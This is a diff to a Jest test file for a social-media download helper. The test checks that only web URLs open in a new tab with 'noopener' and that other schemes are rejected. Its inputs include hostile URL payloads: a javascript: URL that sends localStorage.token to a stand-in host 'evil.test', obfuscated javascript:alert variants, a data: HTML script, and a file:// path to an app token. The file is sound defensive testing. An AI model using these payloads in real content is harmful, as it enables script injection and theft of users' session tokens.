@@ -160,19 +160,35 @@ describe('downloadPostMedia', () => {
     expect(album.saved.map((entry) => entry.kind)).toEqual(['video', 'photo']);
   });
 
-  it('opens each file in a new tab, cut off from the app, where there is no photo library', async () => {
-    album.available = false;
-    const tab = { opener: {} as unknown };
-    const open = jest.fn(() => tab);
-    (globalThis as { open?: unknown }).open = open;
-    try {
-      const post = { _id: 'p', workspaceId: 'w', type: 'facebook', classification: 'post', mediaType: 'single-image', images: [{ url: 'https://cdn/a.png', type: 'image/png' }] } as unknown as Parameters<typeof downloadPostMedia>[0];
-      expect(await downloadPostMedia(post, 'media')).toEqual([{ originalUrl: 'https://cdn/a.png', downloadPath: 'https://cdn/a.png' }]);
-      expect(open).toHaveBeenCalledWith('https://cdn/a.png', '_blank');
-      expect(tab.opener).toBeNull();
-      expect(album.saved).toEqual([]);
-    } finally {
+  describe('in a browser, where there is no photo library', () => {
+    const open = jest.fn((_url: string, _target: string, _features: string): null => null);
+    beforeEach(() => {
+      album.available = false;
+      open.mockClear();
+      (globalThis as { open?: unknown }).open = open;
+    });
+    afterEach(() => {
       delete (globalThis as { open?: unknown }).open;
-    }
+    });
+    const imagePost = (...urls: string[]) =>
+      ({ _id: 'p', workspaceId: 'w', type: 'facebook', classification: 'post', mediaType: 'multiple-images', images: urls.map((url) => ({ url, type: 'image/png' })) }) as unknown as Parameters<typeof downloadPostMedia>[0];
+
+    it('opens each file in a new tab, cut off from the app', async () => {
+      expect(await downloadPostMedia(imagePost('https://cdn/a.png'), 'media')).toEqual([{ originalUrl: 'https://cdn/a.png', downloadPath: 'https://cdn/a.png' }]);
+      expect(open.mock.calls).toEqual([['https://cdn/a.png', '_blank', 'noopener']]);
+      expect(album.saved).toEqual([]);
+      expect(toasts()).toEqual([]);
+    });
+
+    it('opens no address but a web one, and says the download failed', async () => {
+      const results = await downloadPostMedia(
+        imagePost('javascript:fetch("//evil.test/?"+localStorage.token)', 'https://cdn/b.png', ' JAVASCRIPT:alert(1)', 'data:text/html,<script>alert(1)</script>', 'file:///data/app/token'),
+        'media',
+      );
+      expect(open.mock.calls).toEqual([['https://cdn/b.png', '_blank', 'noopener']]);
+      expect(results.filter((result) => result.downloadPath !== '').map((result) => result.originalUrl)).toEqual(['https://cdn/b.png']);
+      expect(results.filter((result) => result.error)).toHaveLength(4);
+      expect(toasts()).toEqual(['Failed to download']);
+    });
   });
 });
